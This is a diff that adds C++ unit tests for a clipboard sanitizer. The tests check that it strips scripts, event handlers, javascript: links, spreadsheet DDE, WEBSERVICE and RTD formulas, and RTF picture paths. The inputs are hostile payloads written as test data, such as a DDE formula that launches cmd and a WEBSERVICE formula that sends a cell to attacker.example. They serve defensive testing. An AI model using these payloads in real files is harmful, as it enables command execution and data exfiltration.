@@ -194,6 +194,70 @@ TEST(ClipboardSanitizer, BackslashEscapesControlBytesAndEncodedBackslashes) {
     });
 }
 
+TEST(ClipboardSanitizer, ActiveElementsAndAttributesAreRemovedAndTheRestStays) {
+    expect_markup({
+        {"embedded object with its content", "<p>a</p><object data=\"http://attacker.example/x.bin\" type=\"application/x-oleobject\"><param name=x></object><p>b</p>",
+         "<p>a</p> <p>b</p>"},
+        {"embed and iframe", "<embed src=\"http://attacker.example/x\"><iframe src=\"https://attacker.example/\"></iframe>b", "  b"},
+        {"script building //host", "a<script>new Image().src='/'+'/files.corp/x.png'</script>b", "a b"},
+        {"script in capitals with a prefix", "<html:SCRIPT type=\"text/javascript\">x</Script >y", " y"},
+        {"applet, frameset and frame", "<applet code=x></applet><frameset><frame src=x></frameset>z", "  z"},
+        {"an unclosed script takes the rest", "a<script>x<p>y", "a "},
+        {"a script ends at its first end tag", "<script>'<script>'</script>b", " b"},
+        {"nested objects", "<object><object></object>x</object>y", " y"},
+        {"a stray end tag", "a</iframe>b", "a b"},
+        {"the halves of a name do not join", "<scr<script></script>ipt>", "<scr> ipt>"},
+        {"what follows a removed element is no attribute of a tag cut short",
+         "<scr<script></script>param onara=x>", "<scr> param onara=x>"},
+        {"an element of a similar name stays", "<scripts>x</scripts><objective/>", "<scripts>x</scripts><objective/>"},
+        {"event handler", "<img src=x onerror=\"this.src='/'+'/files.corp/x'\">", "<img src=x >"},
+        {"event handler in capitals, and what follows it in the tag", "<body ONLOAD=go() class=a>", "<body >"},
+        {"event handler behind a slash", "<img/onerror=x>", "<img >"},
+        {"event handler behind a backslash that the path copy turns into a slash", "<img \\\\a\\onerror=x>",
+         "<img about:blocked-a >"},
+        {"an attribute that holds a tag", "<img alt=y title=\"<script>\">", "<img alt=y >"},
+        {"an attribute that holds any tag", "<p title='<b onclick=x>'>t</p>", "<p >t</p>"},
+        {"an attribute that holds a lone angle bracket", "<p title=\"a < b\">t</p>", "<p title=\"a < b\">t</p>"},
+        {"javascript link", "<a href=\"javascript:alert(1)\">", "<a href=\"about:blocked-alert(1)\">"},
+        {"vbscript in mixed case", "<a href=\"VBScript:x\">", "<a href=\"about:blocked-x\">"},
+        {"javascript split by a TAB", "<a href=\"java\tscript:x\">", "<a href=\"about:blocked-x\">"},
+        {"local path with hexadecimal folder names", "<img src=\"D:\\backup\\data.png\">", std::nullopt},
+        {"local path with forward slashes", "<img src=\"C:/Users/Public/x.png\">", "<img src=\"about:blocked-C/Users/Public/x.png\">"},
+        {"a drive letter in lower case in text", "see c:/temp", "see about:blocked-c/temp"},
+        {"a longer scheme is no drive", "note:/x <a href=\"http://h/a\">", "note:/x <a href=\"http://h/a\">"},
+        {"a colon behind a number", "12:/30", "12:/30"},
+    });
+}
+
+TEST(ClipboardFilter, SpreadsheetFormulasThatReachOutsideAreRemoved) {
+    const std::string head = "<Workbook xmlns:ss=\"urn:schemas-microsoft-com:office:spreadsheet\"><Table><Row>";
+    const std::string tail = "</Row></Table></Workbook>";
+    const struct {
+        const char* what;
+        std::string cell;
+        std::optional<std::string> out;
+    } cases[] = {
+        {"DDE formula", "<Cell ss:Formula=\"=cmd|' /C calc'!A0\"><Data ss:Type=\"Number\">0</Data></Cell>",
+         "<Cell ><Data ss:Type=\"Number\">0</Data></Cell>"},
+        {"DDE bar by reference", "<Cell ss:Formula=\"=cmd&#124;'x'!A0\"/>", "<Cell />"},
+        {"formula sending a cell out",
+         "<Cell ss:Formula=\"=WEBSERVICE(&quot;http://attacker.example/?&quot;&amp;R1C2)\"><Data ss:Type=\"String\">x</Data></Cell>",
+         "<Cell ><Data ss:Type=\"String\">x</Data></Cell>"},
+        {"a prefixed function with a space", "<Cell ss:Formula=\"=_xlfn.webservice (R1C1)\"/>", "<Cell />"},
+        {"a real-time data server", "<Cell ss:StyleID=\"s1\" x:Formula='=RTD(\"a\",,\"b\")'/>", "<Cell ss:StyleID=\"s1\" />"},
+        {"a formula of the sheet stays", "<Cell ss:Formula=\"=SUM(R1C1:R2C1)\"/>", "<Cell ss:Formula=\"=SUM(R1C1:R2C1)\"/>"},
+        {"names that only contain a function's", "<Cell ss:Formula=\"=RECALL(1)+IMAGES\"/>",
+         "<Cell ss:Formula=\"=RECALL(1)+IMAGES\"/>"},
+        {"link to a local file", "<Cell ss:HRef=\"D:\\backup\\data.xls\"><Data ss:Type=\"String\">open</Data></Cell>",
+         std::nullopt},
+        {"link to a local file with slashes", "<Cell ss:HRef=\"C:/data.xls\"/>", "<Cell ss:HRef=\"about:blocked-C/data.xls\"/>"},
+    };
+    for (const auto& c : cases) {
+        const auto out = filter_contents({.spreadsheet = head + c.cell + tail}).spreadsheet;
+        EXPECT_EQ(out, c.out ? std::optional<std::string>(head + *c.out + tail) : std::nullopt) << c.what;
+    }
+}
+
 TEST(ClipboardFilter, SpreadsheetsLoseDeclarationsAndPassTheSanitiser) {
     EXPECT_FALSE(filter_contents({.spreadsheet = "<!DOCTYPE x><Workbook/>"}).spreadsheet);
     EXPECT_FALSE(filter_contents({.spreadsheet = "<!Entity x SYSTEM 'y'>"}).spreadsheet);
@@ -222,6 +286,11 @@ TEST(ClipboardFilter, RtfRules) {
         {"ddeauto", "{\\rtf1 DDEAUTO c}", false},
         {"file:", "{\\rtf1 File:x}", false},
         {"four backslashes", "{\\rtf1 \\\\\\\\server}", false},
+        {"one escaped backslash", "{\\rtf1 a\\\\b}", false},
+        {"a UNC path split by a control word", "{\\rtf1{\\sv \\\\\\v0 \\\\files.corp\\\\s\\\\x.png}}", false},
+        {"pibname", "{\\rtf1{\\sp{\\sn pibName}{\\sv x.png}}}", false},
+        {"a fill picture named by fillBlipName", "{\\rtf1{\\sp{\\sn fillBlipName}{\\sv C:x.jpg}}}", false},
+        {"a shape without a picture file", "{\\rtf1{\\sp{\\sn fillType}{\\sv 3}}}", true},
         {"\\'5c", "{\\rtf1 \\'5cserver}", false},
         {"\\'2F", "{\\rtf1 \\'2F}", false},
         {"\\'3a", "{\\rtf1 c\\'3a}", false},
